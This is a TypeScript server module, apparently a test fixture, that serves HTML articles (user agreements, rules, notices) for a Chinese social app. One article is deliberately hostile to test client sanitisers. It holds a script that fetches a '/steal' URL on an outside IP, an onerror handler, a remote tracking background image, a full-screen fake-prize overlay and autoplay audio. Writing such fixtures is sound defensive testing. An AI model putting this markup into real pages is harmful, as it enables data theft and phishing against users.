// The operator's articles: agreements, rules and announcements, asked for by name. Their HTML is
// the operator's, so one of them carries markup a client must never run (a script and an event
// attribute): every client renders articles through its sanitiser.
import { ok, type Domain } from '../http'
import { UserError, type World } from '../state'
import { endpointTable } from '../../shared/apiTable'

const p = (...lines: string[]) => lines.map((l) => `<p>${l}</p>`).join('')

function articleHtml(w: World, name: string): string | undefined {
  const pic = (path: string) => `<p><img src="${w.url(path)}" alt="" style="width:100%"></p>`
  switch (name) {
    case '用户协议':
      return `<h3>暖柚用户协议</h3>${p('欢迎使用暖柚。注册即表示您同意本协议的全部内容。', '一、您应当使用真实信息注册，并对账号下的一切行为负责。', '二、禁止发布违法、色情、暴力、诈骗等内容。', '三、平台有权对违规账号进行处理。')}`
    case '隐私协议':
      return `<h3>暖柚隐私协议</h3>${p('我们重视您的隐私。我们仅在提供服务所必需的范围内收集您的信息。', '一、您的手机号码仅用于注册登记与安全验证。', '二、未经您的同意，我们不会向第三方提供您的个人信息。')}`
    case '平台行为规范':
      return `<h3>平台行为规范</h3>${p('请文明交友，尊重他人。', '禁止辱骂、骚扰、引导线下交易与任何形式的诈骗。')}`
    case '会员服务协议':
      return `<h3>会员服务协议</h3>${p('会员服务自开通之日起生效，有效期内享受会员特权。', '虚拟商品一经购买，不支持退款。')}`
    case '注销账户提醒':
      return `<h3>注销账户重要提醒</h3>${p('注销账号是不可恢复的操作，请您谨慎操作。', '注销前请确认账号内的金币、积分已处理完毕，注销后将无法找回。', '申请提交后平台将进行审核，审核期间您可以撤销注销申请。')}`
    case '上电视':
      return `<h3>如何上电视</h3>${pic('/static/articles/television.svg')}${p('赠送价值520金币及以上的礼物，即可登上首页电视，让所有人看到你的心意。')}`
    case '处罚公告':
      return `<h3>处罚公告</h3>${p('近期平台对一批违规账号进行了封禁处理，请大家文明交友。')}${pic('/static/articles/punish.svg')}`
    case '绿色行为公约':
      return `<h3>绿色行为公约</h3>${p('一、真诚交友，不欺骗。', '二、文明用语，不骚扰。', '三、保护隐私，不泄露。')}`
    case '防诈骗公告':
      // The hostile one: its script and its event attribute must never run in a client, its styles
      // load nothing from elsewhere nor cover the screen, and its sound does not start by itself.
      return `<h3>防诈骗公告</h3>${p('凡是要求您转账、充值、刷单的，都是诈骗！')}<script>window.__articleScriptRan = true; fetch('http://203.0.113.9/steal')</script><img src="${w.url('/static/none.png')}" onerror="window.__articleScriptRan = true; alert('x')">`
        + `<p style="color: #c00; background: url(http://203.0.113.9/seen.gif)">请勿轻信陌生人。</p>`
        + `<div class="article-cover" style="position: fixed; inset: 0; z-index: 9999; background: #fff">恭喜您中奖，点击领取</div>`
        + `<audio class="article-sound" src="${w.url('/static/audio/chat.mp3')}" autoplay></audio>${p('如遇可疑情况，请及时举报。')}`
    case '邀请规则':
      return `<h3>邀请规则</h3>${p('一、邀请好友注册并绑定您的邀请码，即可成为您的邀请成员。', '二、好友充值与收益，您可按比例获得奖励。', '三、严禁使用任何作弊手段，一经发现取消奖励。')}`
    default:
      return undefined
  }
}

export const articles: Domain = (api) => {
  api.route(endpointTable.articles.articles_find, ({ world, body }) => {
    const name = typeof body.name === 'string' ? body.name : ''
    const content = articleHtml(world, name)
    if (content === undefined) throw new UserError('文章不存在')
    return ok({ name, content })
  // The sign-in page opens the agreements before anyone is signed in.
  }, { public: true })
}
